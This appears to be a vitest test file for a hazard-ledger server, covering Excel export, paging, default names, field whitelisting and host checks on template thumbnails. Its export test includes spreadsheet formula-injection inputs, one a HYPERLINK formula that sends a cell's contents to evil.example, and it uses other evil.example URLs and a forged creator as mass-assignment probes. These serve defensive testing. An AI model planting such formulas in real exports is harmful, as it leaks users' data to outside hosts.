// @vitest-environment node
import ExcelJS from 'exceljs'
import JSZip from 'jszip'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { fullScans, plansDuring } from '../store/query-plan'
import { dataOf, jpeg, startTestServer, type TestServer } from '../testing'

let s: TestServer
let token: string

async function pictureWithHazards(count: number, big = false, description = (i: number) => `临边未防护${i}`) {
  const data = big ? await jpeg(2400, 1800) : undefined
  const body = { batchId: 'b', batchCreateTime: '2027-01-01 08:00', createTime: '2027-01-01 08:01', originAttachment: await s.upload(token, { data }), watermarkAttachment: await s.upload(token, { data }), teamList: [], watermarkItemList: [] }
  const pic = await dataOf(s.api<{ id: string; watermarkAttachment: Record<string, unknown> }>('POST', 'zq/qel/v3/cameraPicture/addPicture', { token, body }))
  const cards = Array.from({ length: count }, (_, i) => ({ attachmentList: [{ ...pic.watermarkAttachment, objectId: pic.id }], dangerDescription: description(i), dangerCategoryName: '临边防护', dangerCategoryCode: 'GC01', dangerLevelName: '重大隐患', dangerLevelCode: '2', dutyUnit: '', sourceType: 3 }))
  await dataOf(s.api('POST', 'zq/qel/v3/qelDanger/batchAddOrUpdateDangerList', { token, body: { dangerList: cards, id: null, attachmentList: [] } }))
  return pic.id
}

async function excel(id: string) {
  const url = await dataOf(s.api<string>('GET', `zq/qel/v1/ledger/export/excel/${id}`, { token }))
  const res = await s.app.inject({ method: 'GET', url: new URL(url).pathname })
  const book = new ExcelJS.Workbook()
  await book.xlsx.load(res.rawPayload as unknown as ExcelJS.Buffer)
  return { url, res, sheet: book.worksheets[0], book }
}

beforeEach(async () => {
  s = await startTestServer()
  token = s.token()
})

afterEach(async () => {
  await s.close()
})

describe('the ledger spreadsheet', () => {
  it('writes the shown columns in order as the table reads them, embeds a small copy of the first picture, and is served under the ledger name', async () => {
    const picture = await pictureWithHazards(2, true)
    const { id } = await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [picture], name: '一号/台账' } }))
    const setting = JSON.stringify([
      { fieldName: 'dangerLevel', label: '等级', order: 20, status: 1 },
      { fieldName: 'dangerPicture', label: '图片', order: 10, status: 1 },
      { fieldName: 'responsibleUnit', label: '区域', order: 30, status: 1 },
      { fieldName: 'dangerDescription', label: '描述', order: 5, status: 0 },
    ])
    await dataOf(s.api('PUT', 'zq/qel/v1/ledger/settings', { token, body: { id, setting } }))
    const { url, res, sheet, book } = await excel(id)
    expect(decodeURIComponent(url)).toMatch(/\/一号台账\.xlsx$/)
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toContain('spreadsheetml')
    expect((sheet.getRow(1).values as unknown[]).slice(1)).toEqual(['图片', '等级', '区域'])
    expect((sheet.getRow(2).values as unknown[]).slice(1)).toEqual(['', '重大隐患', '--'])
    expect(sheet.getImages()).toHaveLength(2)
    const media = (book as unknown as { model: { media: { buffer: Buffer }[] } }).model.media
    // A thumbnail, not the 2400 × 1800 original.
    for (const m of media) expect(m.buffer.length).toBeLessThan(30_000)
  })

  it('keeps every text a reader could take for a formula as text, by its style\'s quote prefix, and anchors its pictures as every reader keeps them', async () => {
    const risky = ['=HYPERLINK("http://evil.example/?"&A1,"点我")', '@SUM(1,1)', '+1+2', '-2+3', '\t=1+1', '\r=1+1']
    const plain = ['临边未防护', '1+1']
    const texts = [...risky, ...plain]
    const picture = await pictureWithHazards(texts.length, false, (i) => texts[i])
    const name = `=<b>&#%${'台'.repeat(43)}`
    const { id } = await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [picture], name } }))
    const setting = JSON.stringify([
      { fieldName: 'dangerDescription', label: '=描述', order: 10, status: 1 },
      { fieldName: 'dangerPicture', label: '图片', order: 20, status: 1 },
    ])
    await dataOf(s.api('PUT', 'zq/qel/v1/ledger/settings', { token, body: { id, setting } }))
    const { url, res } = await excel(id)
    expect(decodeURIComponent(new URL(url).pathname).split('/').at(-1)).toBe(`b${'台'.repeat(43)}.xlsx`)

    const zip = await JSZip.loadAsync(res.rawPayload)
    const read = (path: string) => zip.file(path)!.async('string')
    const unescape = (xml: string) => xml.replace(/<[^>]+>/g, '').replace(/&#x([0-9a-f]+);|&(lt|gt|amp|quot|apos);/gi, (_, hex, name) => (hex ? String.fromCharCode(parseInt(hex, 16)) : { lt: '<', gt: '>', amp: '&', quot: '"', apos: "'" }[name as string]!))
    const strings = [...(await read('xl/sharedStrings.xml')).matchAll(/<si>([\s\S]*?)<\/si>/g)].map((m) => unescape(m[1]))
    const styles = await read('xl/styles.xml')
    const xfs = [...styles.match(/<cellXfs\b[\s\S]*?<\/cellXfs>/)![0].matchAll(/<xf\b[^>]*>/g)].map((m) => m[0])
    const cells = [...(await read('xl/worksheets/sheet1.xml')).matchAll(/<c r="(A\d+)"([^>]*)>[\s\S]*?<v>(\d+)<\/v>/g)].map(([, ref, attrs, v]) => ({
      ref,
      text: strings[Number(v)],
      prefixed: /quotePrefix="1"/.test(xfs[Number(/\bs="(\d+)"/.exec(attrs)?.[1] ?? 0)]),
    }))
    expect(new Set(cells.map((c) => c.text))).toEqual(new Set(['=描述', ...texts]))
    for (const cell of cells) expect([cell.text, cell.prefixed]).toEqual([cell.text, cell.text === '=描述' || risky.includes(cell.text)])

    const drawing = await read('xl/drawings/drawing1.xml')
    expect(drawing.match(/<xdr:oneCellAnchor>/g)).toHaveLength(texts.length)
    expect(drawing).not.toMatch(/<xdr:oneCellAnchor [^>]*editAs/)
  })

  it('writes only the headings row for a setting that does not parse', async () => {
    const picture = await pictureWithHazards(1)
    const { id } = await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [picture], name: '二号台账' } }))
    s.app.tavrin.docs.update('ledger', id, { ...s.app.tavrin.docs.get<Record<string, unknown>>('ledger', id)!.data, setting: '[{' })
    const { sheet } = await excel(id)
    expect(sheet.actualColumnCount).toBe(0)
  })
})

describe('the ledger and report lists', () => {
  it('read one page and its count by an index, for a user and for a team', () => {
    const docs = s.app.tavrin.docs
    const plans = plansDuring(s.app.tavrin.db, () => {
      docs.page('ledger', { userId: 'u', tenantId: null }, 1, 10)
      docs.page('report', { tenantId: 't' }, 2, 10)
    })
    expect(plans.length).toBeGreaterThanOrEqual(4)
    expect(fullScans(plans)).toEqual([])
  })

  it('pages by the list\'s own total', async () => {
    const picture = await pictureWithHazards(1)
    for (let i = 0; i < 12; i++) await dataOf(s.api('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [picture], name: `台账${i}` } }))
    const second = await dataOf(s.api<{ datas: { name: string; ledgerDangerNum: number }[]; total: number }>('POST', 'zq/qel/v1/ledgers', { token, body: { pageNo: 2, pageSize: 10 } }))
    expect(second.total).toBe(12)
    expect(second.datas.map((l) => l.name)).toEqual(['台账1', '台账0'])
    expect(second.datas[0].ledgerDangerNum).toBe(1)
  })
})

describe('default names', () => {
  const today = () => new Date(Date.now() - new Date().getTimezoneOffset() * 60000).toISOString().slice(0, 10).replace(/-/g, '')
  it.each<[string, () => Promise<string>, (id: string) => string, () => Promise<string>, (n: number) => string]>([
    ['a ledger', async () => (await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [await pictureWithHazards(1)], name: '台账' } }))).id, (id) => `zq/qel/v1/ledger/${id}`, () => dataOf(s.api<string>('GET', 'zq/qel/v1/ledger/generate/name', { token })), (n) => `隐患台账${today()}-${String(n).padStart(2, '0')}`],
    ['a report', async () => dataOf(s.api<string>('POST', 'zq/qel/v1/reports', { token, body: { name: '报表', attachmentDto: await s.upload(token) } })), (id) => `zq/qel/v1/reports/${id}`, () => dataOf(s.api<string>('GET', 'zq/qel/v1/reports/sequence', { token })), (n) => `${today()}${String(n).padStart(3, '0')}`],
  ])('of %s go on from the number made, never give a deleted one\'s again, and start after what a store held before', async (_case, make, path, proposal, named) => {
    expect(await proposal()).toBe(named(1))
    // Asking again, as a dialog opened twice does, gives the same name: only a record made counts.
    expect(await proposal()).toBe(named(1))
    await make()
    const second = await make()
    expect(await proposal()).toBe(named(3))
    await dataOf(s.api('DELETE', path(second), { token }))
    expect(await proposal()).toBe(named(3))
    // A store whose counter is gone (one made before counters) starts after the records it holds.
    s.app.tavrin.db.prepare('DELETE FROM counters').run()
    expect(await proposal()).toBe(named(2))
    await make()
    expect(await proposal()).toBe(named(3))
  })
})

describe('records keep only their own fields', () => {
  const EXTRA = { extra: 'x', downloadUrl: 'https://evil.example/a.pdf', creatorId: 'someone-else', sort: -5 }
  const stored = (kind: string) => s.app.tavrin.docs.list<Record<string, unknown>>(kind, { userId: s.app.tavrin.demoUserId, tenantId: null }).map((d) => d.data)
  const template = async () => ({ code: 'RPT_RECTIFY', name: '隐患整改回复单', groupCode: 'ZGHB', groupName: '整改汇报', thumbnailUrl: (await s.upload(token)).url })

  it.each<[string, string, () => Promise<[string, string, unknown]>]>([
    ['a library template added', 'reportTemplate', async () => ['POST', 'zq/qel/v1/reportTemplates', { ...(await template()), ...EXTRA }]],
    ['a template renamed', 'reportTemplate', async () => {
      const id = await dataOf(s.api<string>('POST', 'zq/qel/v1/reportTemplates', { token, body: await template() }))
      return ['PUT', `zq/qel/v1/reportTemplates/${id}`, { name: '改名', ...EXTRA }]
    }],
    ['a ledger added', 'ledger', async () => ['POST', 'zq/qel/v1/ledger', { pictureIdList: [await pictureWithHazards(1)], name: '台账', ...EXTRA }]],
    ['a ledger renamed', 'ledger', async () => {
      const { id } = await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [await pictureWithHazards(1)], name: '台账' } }))
      return ['PUT', 'zq/qel/v1/ledger', { id, name: '改名', ...EXTRA }]
    }],
    ['a report added', 'report', async () => ['POST', 'zq/qel/v1/reports', { name: '报表', reportTemplateId: 't', attachmentDto: await s.upload(token), ...EXTRA }]],
  ])('%s', async (_case, kind, request) => {
    const [method, path, body] = await request()
    await dataOf(s.api(method as 'POST', path, { token, body }))
    const [record] = stored(kind)
    expect(record).toBeDefined()
    expect(record).not.toHaveProperty('extra')
    expect(record).not.toHaveProperty('downloadUrl')
    expect(JSON.stringify(record)).not.toContain('evil.example')
    expect(JSON.stringify(record)).not.toContain('someone-else')
    if (kind === 'reportTemplate') expect(record.sort).toBe(1)
  })
})

describe('adding a library template', () => {
  it('takes a picture the caller stored and refuses an address of another host', async () => {
    const copy = await s.upload(token)
    const template = { code: 'RPT_RECTIFY', name: '隐患整改回复单', groupCode: 'ZGHB', groupName: '整改汇报' }
    await dataOf(s.api('POST', 'zq/qel/v1/reportTemplates', { token, body: { ...template, thumbnailUrl: copy.url } }))
    const refused = await s.api('POST', 'zq/qel/v1/reportTemplates', { token, body: { ...template, thumbnailUrl: 'https://evil.example/x.png' } })
    expect(refused.body.errcode).not.toBe(0)
    const own = await dataOf(s.api<{ thumbnailUrl: string }[]>('GET', 'zq/qel/v1/reportTemplates', { token }))
    expect(own).toHaveLength(1)
    expect(new URL(own[0].thumbnailUrl).pathname).toBe(new URL(String(copy.url)).pathname)
  })
})
